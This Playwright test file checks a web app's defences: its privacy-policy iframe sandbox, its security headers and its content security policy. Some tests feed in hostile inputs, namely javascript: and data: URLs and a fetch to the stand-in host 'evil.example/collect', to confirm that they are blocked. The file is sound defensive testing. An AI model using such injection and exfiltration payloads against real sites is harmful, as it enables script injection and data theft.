/*
 * Checks in the browser what the app may load and where it may be taken: the iframe that shows the
 * privacy policy, the response headers, the page's content security policy and the refusals that
 * policy causes. The frame tests change a network answer first and then open the privacy page from
 * the login screen, because a route must be in place before its request goes out. The policy tests
 * load the app as served and read the headers, the meta tag or the collected policy errors.
 */
import type { Page } from '@playwright/test';
import { DEMO_BACKEND_URL, expect, test } from './support/fixtures';

const PRIVACY_PAGE = `${DEMO_BACKEND_URL}/pages/privacyPolicy`;

/** The web-page links as the back end sends them, with the privacy link pointing at `address`. */
async function privacyLinkPointsAt(page: Page, address: string): Promise<void> {
  await page.route('**/api/v2/content/urls?*', async (route) => {
    const answer = await route.fetch();
    const links = (await answer.json()) as Record<string, { url: string }>;
    links.privacyPolicy.url = address;
    await route.fulfill({ response: answer, json: links });
  });
}

async function openPrivacyPage(page: Page): Promise<void> {
  await page.goto('/');
  await page.locator('[data-route="login"]').getByRole('button', { name: 'PRIVACY POLICY' }).click();
  await expect(page.getByRole('heading', { name: 'PRIVACY POLICY' })).toBeVisible();
}

test.describe('a back-end link that is not a carrier page shows the blank page', () => {
  // Titles name no port: each worker's demo back end has its own.
  for (const [title, address] of [
    ...['https://evil.example/privacy', 'data:text/html,<h1>Not Norvale</h1>', 'javascript:document.write("<h1>Not Norvale</h1>")'].map((a) => [a, a]),
    ['a carrier page address with a user name and password', `${DEMO_BACKEND_URL.replace('127.0.0.1', 'user:pw@127.0.0.1')}/pages/privacyPolicy`],
  ]) {
    test(title, async ({ page }) => {
      const foreign: string[] = [];
      await page.route('https://evil.example/**', (route) => {
        foreign.push(route.request().url());
        return route.abort();
      });
      await privacyLinkPointsAt(page, address);
      await openPrivacyPage(page);
      const frame = page.locator('iframe');
      await expect(frame).toHaveAttribute('src', 'about:blank');
      // An empty body also covers the addresses that make no network request: a `data:` or
      // `javascript:` link that got through would draw its heading here without adding anything to
      // `foreign`.
      await expect(page.frameLocator('iframe').locator('body')).toBeEmpty();
      expect(foreign).toEqual([]);
    });
  }
});

test('a framed carrier page runs its script but cannot move the app to another page', async ({ page }) => {
  await page.route(PRIVACY_PAGE, (route) =>
    route.fulfill({
      contentType: 'text/html',
      body: `<!doctype html><html lang="en"><body>
        <button id="jump" onclick="top.location.href='${DEMO_BACKEND_URL}/pages/website'">Jump</button>
        <a id="link" href="${DEMO_BACKEND_URL}/pages/website" target="_top">Link</a>
        <p id="ran"></p>
        <script>document.getElementById('ran').textContent = 'script ran';</script>
      </body></html>`,
    }),
  );
  await openPrivacyPage(page);
  const framed = page.frameLocator('iframe');
  // The frame's scripts must be running first; otherwise a dead click handler would make the #jump
  // check meaningless.
  await expect(framed.locator('#ran')).toHaveText('script ran');
  const appAddress = page.url();

  for (const control of ['#jump', '#link']) {
    // The wait starts before the click, so a refusal logged at once is not missed. Awaiting it
    // matters because the address is still unchanged right after a click, even when a navigation
    // is about to happen.
    const refused = page.waitForEvent('console', (message) => /navigat/i.test(message.text()) && /sandbox/i.test(message.text()));
    await framed.locator(control).click();
    await refused;
    expect(page.url()).toBe(appAddress);
    await expect(page.getByRole('heading', { name: 'PRIVACY POLICY' })).toBeVisible();
  }
});

test('the built page carries its policy, the server its headers, and no build manifest is served', async ({ page, request }) => {
  const response = await page.goto('/');
  const headers = response!.headers();
  expect(headers['x-content-type-options']).toBe('nosniff');
  expect(headers['referrer-policy']).toBe('strict-origin-when-cross-origin');
  // Browsers ignore `frame-ancestors` in a meta tag, so this directive has to come as a header,
  // while the others are read from the page below.
  expect(headers['content-security-policy']).toBe("frame-ancestors 'none'");
  expect(headers['permissions-policy']).toBe('camera=(), microphone=(), geolocation=()');
  expect(headers['cross-origin-opener-policy']).toBe('same-origin');

  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  for (const directive of ["script-src 'self'", "object-src 'none'", "base-uri 'self'", `frame-src ${DEMO_BACKEND_URL}`]) {
    expect(policy).toContain(directive);
  }

  const manifest = await request.get('/.vite/manifest.json');
  // The body is checked instead of the status, so a 404 and a fallback page both pass.
  expect(await manifest.text()).not.toContain('isEntry');
});

test('the policy refuses a foreign request and an injected inline script', async ({ page, policyErrors }) => {
  await page.goto('/');
  await expect(page.locator('[data-route="login"]').getByRole('button', { name: 'SIGN IN' })).toBeVisible();
  const outcome = await page.evaluate(async () => {
    const script = document.createElement('script');
    // An inline script that is permitted runs as soon as it is appended, so the flag can be read
    // below without a wait.
    script.textContent = 'window.__injected = true;';
    document.head.append(script);
    const sent = await fetch('https://evil.example/collect').then(
      () => 'sent',
      () => 'refused',
    );
    return { sent, injected: (window as { __injected?: boolean }).__injected === true };
  });
  expect(outcome).toEqual({ sent: 'refused', injected: false });
  const refusals: string[] = [];
  // Adding what is taken to `refusals` keeps it between polls: a script-src message picked up
  // while waiting for connect-src is still found by the second poll.
  const seen = () => {
    refusals.push(...policyErrors.take());
    return refusals.join('\n');
  };
  await expect.poll(seen).toContain('connect-src');
  await expect.poll(seen).toContain('script-src');
});
